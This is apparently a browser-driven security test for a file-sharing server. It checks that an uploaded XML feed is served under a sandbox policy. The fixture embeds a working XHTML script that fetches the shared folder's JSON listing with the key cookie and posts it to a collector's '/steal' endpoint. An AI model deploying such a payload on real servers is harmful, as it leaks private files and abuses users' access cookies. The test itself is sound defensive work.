// An XML file in a shared folder cannot read the server: its script, in an element of a page's
// namespace, fetches the folder's JSON listing (the key cookie would go with it) and posts it to
// another loopback port. Opened through a link that carries the key, it is sent sandboxed and
// runs nothing, so nothing arrives there. The same bytes from the collector's own origin do run,
// fetch that origin's listing and post it, which shows the collector would see them.
import { main, withBrowserAndServer, startCollector, check, fs, path } from './harness.mjs';

const PRIVATE = `private-${process.pid}.txt`;  // a name only the real listing holds

const feed = (collector) => `<?xml version="1.0"?>
<feed xmlns:h="http://www.w3.org/1999/xhtml"><title>shared feed</title><h:script>
(async () => {
  const beacon = (what) => new Image().src = '${collector}/seen?' + encodeURIComponent(what);
  beacon('ran');
  try {
    const listing = await (await fetch('/x/?format=json')).text();
    await fetch('${collector}/steal', { method: 'POST', mode: 'no-cors', body: listing });
  } catch (e) {
    beacon('error ' + e);
  }
})();
</h:script></feed>
`;

async function test(serve, buildDir, tmp) {
  const pages = {};
  const collector = await startCollector(pages);
  try {
    const root = path.join(tmp, 'x');
    fs.mkdirSync(root);
    fs.writeFileSync(path.join(root, PRIVATE), 'private\n');
    const bytes = feed(collector.origin);
    fs.writeFileSync(path.join(root, 'evil.xml'), bytes);
    pages['/evil.xml'] = ['application/xml', bytes];
    pages['/x/'] = ['application/json', '{"items":[{"name":"control-listing"}]}'];
    const key = `key-${process.pid}`;
    const keyFile = path.join(tmp, 'key');
    fs.writeFileSync(keyFile, key + '\n');

    await withBrowserAndServer(serve, ['x=' + root], async ({ page: served, srv, browser }) => {
      const url = `${srv.urls.x}evil.xml?key=${encodeURIComponent(key)}`;
      const resp = await served.goto(url, { waitUntil: 'load' });
      check(resp && resp.status() === 200, `GET ${url}: ${resp && resp.status()}`);
      check(resp.headers()['content-security-policy'] === 'sandbox',
            `evil.xml without the sandbox: ${JSON.stringify(resp.headers())}`);
      check((await served.content()).includes('shared feed'), 'the feed itself did not show');
      check((await browser.context.cookies()).some((c) => c.name === 'tovls_key'),
            'the link with the key set no cookie, so the script would have had nothing to carry');
      // The control, in a tab of its own while the served feed stays open: the same bytes where
      // scripts run, fetching that origin's listing and posting it to the same collector.
      const control = await browser.context.newPage();
      await control.goto(`${collector.origin}/evil.xml`, { waitUntil: 'load' });
      check(await collector.waitFor('/steal', 20000),
            `the control's post never arrived: ${JSON.stringify(collector.got)}`);
      const steals = collector.got.filter((g) => g.url.startsWith('/steal'));
      check(steals.length === 1 && steals[0].body.includes('control-listing'),
            `posts: ${JSON.stringify(steals)}`);
      const leaked = collector.got.filter((g) => g.body.includes(PRIVATE) || g.url.includes(PRIVATE));
      check(leaked.length === 0, `the served feed's script reached the collector: ${JSON.stringify(leaked)}`);
      const ran = collector.got.filter((g) => g.url.startsWith('/seen?ran'));
      check(ran.length === 1, `the script ran ${ran.length} times, want once (the control): ` +
                              JSON.stringify(collector.got));
      console.log(`served feed: sandboxed, nothing posted; control: ${collector.got.length} requests`);
    }, ['--key-file', keyFile]);
  } finally {
    await collector.close();
  }
}

main(test).catch((e) => { console.log(`FAIL: ${e.stack || e}`); process.exit(1); });
